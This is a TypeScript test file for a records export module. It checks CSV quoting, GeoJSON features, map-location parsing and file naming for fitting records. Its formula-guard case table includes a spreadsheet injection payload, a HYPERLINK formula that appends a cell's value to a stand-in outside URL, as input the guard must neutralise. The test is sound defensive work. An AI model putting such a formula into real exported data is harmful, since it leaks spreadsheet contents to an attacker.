/*
 * Checks the export texts and file name for fitting lines built in memory, with no database behind
 * them. Each row goes through the CSV or GeoJSON writer, and the result is compared as split lines
 * or as parsed JSON. The formula guard and the map location reader, which the CSV writer relies
 * on, also get case tables of their own.
 */
import { describe, expect, it } from 'vitest';
import type { SqlRow } from '../platform/sql';
import {
  exportFileName,
  parseMapLocation,
  recordsCsv,
  recordsGeoJson,
  spreadsheetText,
} from './record-export';
import { RECORD_TABLES, ROW_ID, ROW_MAP_LOC, type RecordTable } from './record-tables';

const fitting = RECORD_TABLES.find((t) => t.operation === 'show_fitting_types_table') as RecordTable;

/** A fitting line: type, remark, map location, zone, package, sync. */
const line = (remark: string | null, mapLoc: string | null = '73.900000 18.567500'): SqlRow => ({
  [ROW_ID]: 1,
  [ROW_MAP_LOC]: mapLoc,
  v0: 'DI Fitting',
  v1: remark,
  v2: mapLoc,
  v3: 'Z1',
  v4: 'P2',
  v5: 'N',
});

describe('CSV', () => {
  it('heads the shown columns plus latitude and longitude, and quotes only where needed', () => {
    const csv = recordsCsv(fitting, [
      line('plain'),
      line('bend, then tee'),
      line('the "big" one'),
      line('first line\nsecond line'),
      line('ends\r\n'),
      line(null),
    ]);
    expect(csv.startsWith('\uFEFF')).toBe(true);
    // Splitting at CR LF also cuts the quoted field that holds one, so the record with "ends"
    // takes two entries here. The last, empty entry comes from the line break that closes the
    // text.
    expect(csv.slice(1).split('\r\n')).toEqual([
      'Fitting Type,Remark,GPS Location,Zone,Package,Sync,Latitude,Longitude',
      'DI Fitting,plain,73.900000 18.567500,Z1,P2,N,18.5675,73.9',
      'DI Fitting,"bend, then tee",73.900000 18.567500,Z1,P2,N,18.5675,73.9',
      'DI Fitting,"the ""big"" one",73.900000 18.567500,Z1,P2,N,18.5675,73.9',
      'DI Fitting,"first line\nsecond line",73.900000 18.567500,Z1,P2,N,18.5675,73.9',
      'DI Fitting,"ends',
      '",73.900000 18.567500,Z1,P2,N,18.5675,73.9',
      'DI Fitting,,73.900000 18.567500,Z1,P2,N,18.5675,73.9',
      '',
    ]);
  });

  // An apostrophe is added when the first character could start a formula and the whole text is
  // not a plain number: "+91 98220 00000" has blanks and gets one, "+7" does not.
  it.each([
    ['=HYPERLINK("http://x.example/?"&A1)', `'=HYPERLINK("http://x.example/?"&A1)`],
    ['+91 98220 00000', "'+91 98220 00000"],
    ['-2+3', "'-2+3"],
    ['@SUM(A1:A2)', "'@SUM(A1:A2)"],
    ['\t=1', "'\t=1"],
    ['-12.5', '-12.5'],
    ['+7', '+7'],
    ['a=b', 'a=b'],
    ['', ''],
  ])('keeps %j from running as a formula: %j', (text, shown) => {
    expect(spreadsheetText(text)).toBe(shown);
  });

  it('writes a formula-like remark as text, quoted as any other, and leaves its coordinates numbers', () => {
    const csv = recordsCsv(fitting, [line('=1+2,3', '-0.127700 51.507400')]);
    // The location starts with a minus and holds a blank, so it is no plain number and gets the
    // apostrophe. The two coordinates skip that guard, and -0.1277 stays a number.
    expect(csv.split('\r\n')[1]).toBe(`DI Fitting,"'=1+2,3",'-0.127700 51.507400,Z1,P2,N,51.5074,-0.1277`);
  });

  it('leaves latitude and longitude empty where the map location cannot be read', () => {
    const csv = recordsCsv(fitting, [line('x', 'near the temple')]);
    expect(csv.split('\r\n')[1]).toBe('DI Fitting,x,near the temple,Z1,P2,N,,');
  });
});

describe('GeoJSON', () => {
  it('places each record at its map location as longitude, latitude, with the shown columns', () => {
    const parsed = JSON.parse(
      recordsGeoJson(fitting, [line('a'), line('b', '-0.127700 51.507400'), line('c', '')]),
    ) as {
      type: string;
      features: {
        geometry: { type: string; coordinates: number[] } | null;
        properties: Record<string, unknown>;
      }[];
    };
    expect(parsed.type).toBe('FeatureCollection');
    expect(parsed.features.map((f) => f.geometry)).toEqual([
      { type: 'Point', coordinates: [73.9, 18.5675] },
      { type: 'Point', coordinates: [-0.1277, 51.5074] },
      null,
    ]);
    expect(parsed.features[0]?.properties).toEqual({
      'Fitting Type': 'DI Fitting',
      Remark: 'a',
      'GPS Location': '73.900000 18.567500',
      Zone: 'Z1',
      Package: 'P2',
      Sync: 'N',
    });
  });
});

describe('map location', () => {
  // "0x10" gives null although Number() would read it as 16, because each part must first match
  // the plain number pattern. The limits are 180 for longitude and 90 for latitude.
  it.each([
    ['73.900000 18.567500', { longitude: 73.9, latitude: 18.5675 }],
    ['  73.9   18.5 ', { longitude: 73.9, latitude: 18.5 }],
    ['18.5675,73.9', null],
    ['73.9', null],
    ['73.9 18.5 0', null],
    ['200 18', null],
    ['73.9 95', null],
    ['0x10 5', null],
    ['', null],
  ])('%j reads as %j', (text, point) => {
    expect(parseMapLocation(text)).toEqual(point);
  });
});

it('names a records export after its type and the local day', () => {
  // Month 0 is January. One minute before midnight, a day taken in UTC would already be the 6th in
  // zones behind UTC.
  expect(exportFileName(fitting, new Date(2026, 0, 5, 23, 59), 'geojson')).toBe(
    'fitting_types_2026-01-05.geojson',
  );
});
